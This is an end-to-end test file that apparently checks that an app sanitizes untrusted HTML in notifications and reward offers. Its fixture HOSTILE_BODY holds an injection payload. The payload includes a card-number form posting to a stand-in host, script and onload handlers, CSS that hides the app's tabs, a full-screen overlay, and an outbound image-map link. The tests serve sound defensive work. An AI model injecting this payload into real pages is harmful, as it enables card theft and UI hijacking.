import { Locator, Page, Route, expect, test } from './support/test';

import { maria } from './support/accounts';
import { resetBackend } from './support/backend';
import { openedWindows, recordOpenedWindows } from './support/browser-view';
import { seedCustomer } from './support/customer';
import { recordPolicyViolations } from './support/policy-violations';

// What a hostile author tried: send a typed card number elsewhere, restyle or cover the app, run code,
// and leave through an image map or a positioned element.
const HOSTILE_BODY =
  '<h2>Your offer</h2><p>Enter your card below</p>' +
  '<form action="https://collect.example.net/card" method="post"><input name="card" placeholder="Card number">' +
  '<button type="submit">Send</button></form>' +
  '<style>app-tab-bar, ion-tab-bar { display: none !important }</style>' +
  '<div style="position: fixed; inset: 0; z-index: 99999; background: red">Covered</div>' +
  '<div class="ion-page" id="hostile-cover">Escaped</div>' +
  '<img src="assets/icon/favicon.png" onload="window.__hostileRan = true" alt="">' +
  '<script>window.__hostileRan = true</script>' +
  '<img src="assets/icon/favicon.png" usemap="#away" alt="Map">' +
  '<map name="away"><area shape="default" href="https://elsewhere.example.net/"></map>';

// A picture whose size attributes are ten times the screen's width, in the picture's own proportions.
const LARGE_PICTURE = '<img src="assets/Logos/VT-02.png" width="6000" height="1600" alt="Large picture">';

/** Answers the back end's route with its own answer, changed. */
async function rewrite(page: Page, pattern: string, change: (answer: unknown) => unknown): Promise<void> {
  await page.route(pattern, async (route: Route) => {
    const response = await route.fetch();
    await route.fulfill({ response, json: change(await response.json()) });
  });
}

/** Notification 9101 arrives with the given body, in the inbox and by its id. */
async function giveNotificationBody(page: Page, body: string): Promise<void> {
  await rewrite(page, '**/api/PushNotification/user/ids**', (answer) => {
    const withBody = (entry: { delinquentData_Id: number; notification_message: string }) =>
      entry.delinquentData_Id === 9101 ? { ...entry, notification_message: body } : entry;
    return Array.isArray(answer) ? answer.map(withBody) : withBody(answer as Parameters<typeof withBody>[0]);
  });
}

async function expectRefused(page: Page, box: Locator): Promise<void> {
  await expect(
    box.locator('form, input, select, textarea, style, map, area, iframe, object, embed, [style]'),
  ).toHaveCount(0);
  await expect(page.locator('ion-app')).toBeVisible();
  expect(await page.evaluate(() => (window as unknown as { __hostileRan?: boolean }).__hostileRan)).toBeUndefined();
  // The positioned element stays inside the box that holds the markup.
  const outer = (await box.boundingBox())!;
  const inner = (await box.locator('#hostile-cover').boundingBox())!;
  expect(inner.x).toBeGreaterThanOrEqual(outer.x);
  expect(inner.y).toBeGreaterThanOrEqual(outer.y);
  expect(inner.x + inner.width).toBeLessThanOrEqual(outer.x + outer.width + 0.5);
  expect(inner.y + inner.height).toBeLessThanOrEqual(outer.y + outer.height + 0.5);
}

/** The box's picture, once loaded, is no wider than the box and keeps the proportions it was drawn in. */
async function expectFitted(box: Locator): Promise<void> {
  const picture = box.getByRole('img', { name: 'Large picture' });
  await expect.poll(() => picture.evaluate((image: HTMLImageElement) => image.naturalWidth)).toBeGreaterThan(0);
  const natural = await picture.evaluate((image: HTMLImageElement) => image.naturalWidth / image.naturalHeight);
  const outer = (await box.boundingBox())!;
  const drawn = (await picture.boundingBox())!;
  expect(drawn.width).toBeGreaterThan(0);
  expect(drawn.width).toBeLessThanOrEqual(outer.width + 0.5);
  expect(drawn.width / drawn.height).toBeCloseTo(natural, 1);
}

/** The element drawn at the middle of a locator's box is that locator's own. */
async function isOnTop(target: Locator): Promise<boolean> {
  const { x, y, width, height } = (await target.boundingBox())!;
  return target.evaluate((element, point) => element.contains(document.elementFromPoint(point.x, point.y)), {
    x: x + width / 2,
    y: y + height / 2,
  });
}

test.beforeEach(async ({ page }) => {
  await resetBackend();
  await seedCustomer(page, maria);
  await recordOpenedWindows(page);
});

test("a hostile notification body is cleaned, stays in its box and leaves the app's view alone", async ({ page }) => {
  await giveNotificationBody(page, HOSTILE_BODY);
  const violations = await recordPolicyViolations(page);
  await page.goto('/tabs/notifications/9101');
  const body = page.locator('app-notification-details-component .notification-body');
  await expect(body.getByRole('heading', { name: 'Your offer' })).toBeVisible();

  await expectRefused(page, body);
  const bottomTabs = page.locator('app-tab-bar[slot="bottom"]');
  await expect(bottomTabs).toBeVisible();
  expect(await isOnTop(bottomTabs)).toBe(true);
  expect(await isOnTop(page.locator('app-tab-bar[slot="top"]'))).toBe(true);

  // The contained cover lies over the rest of the body, so the taps go to the elements themselves.
  await body.getByRole('button', { name: 'Send' }).dispatchEvent('click');
  await body.getByRole('img', { name: 'Map' }).dispatchEvent('click');
  await expect(page).toHaveURL(/\/tabs\/notifications\/9101$/);
  expect(await openedWindows(page)).toEqual([]);
  await page.waitForLoadState('networkidle');
  expect(violations).toEqual([]);
});

test('a hostile reward offer is cleaned and stays in its box; the other offers show', async ({ page }) => {
  const outside: string[] = [];
  page.on('request', (request) => {
    if (!request.url().startsWith('http://127.0.0.1')) outside.push(request.url());
  });
  await rewrite(page, '**/api/Agility/GetList**', (answer) => {
    const [first, second, ...rest] = answer as { fields: Record<string, unknown> }[];
    const broken = { ...second, fields: { ...second.fields, buttonHtml: { html: '<button>Save</button>' } } };
    return [first, broken, { ...first, fields: { ...first.fields, buttonHtml: HOSTILE_BODY } }, ...rest];
  });
  const violations = await recordPolicyViolations(page);
  await page.goto('/tabs/rewards');
  const cards = page.locator('app-rewards ion-card:not([data-testid="reward-placeholder"])');
  await expect(cards).toHaveCount(4);

  const hostile = cards.nth(1).locator('.button-area');
  await expect(hostile.getByRole('heading', { name: 'Your offer' })).toBeVisible();
  await expectRefused(page, hostile);
  await hostile.getByRole('button', { name: 'Send' }).dispatchEvent('click');
  await expect(page).toHaveURL(/\/tabs\/rewards$/);
  expect(outside).toEqual([]);
  await page.waitForLoadState('networkidle');
  expect(violations).toEqual([]);
});

test('pictures with large size attributes fit the width of their box and keep their proportions', async ({ page }) => {
  await giveNotificationBody(page, `<p>Offer</p>${LARGE_PICTURE}`);
  await rewrite(page, '**/api/Agility/GetList**', (answer) => {
    const [first, ...rest] = answer as { fields: Record<string, unknown> }[];
    return [{ ...first, fields: { ...first.fields, buttonHtml: `${LARGE_PICTURE}<button>Save</button>` } }, ...rest];
  });

  await page.goto('/tabs/notifications/9101');
  await expectFitted(page.locator('app-notification-details-component .notification-body'));

  await page.goto('/tabs/rewards');
  await expectFitted(page.locator('app-rewards ion-card:not([data-testid="reward-placeholder"]) .button-area').first());
});
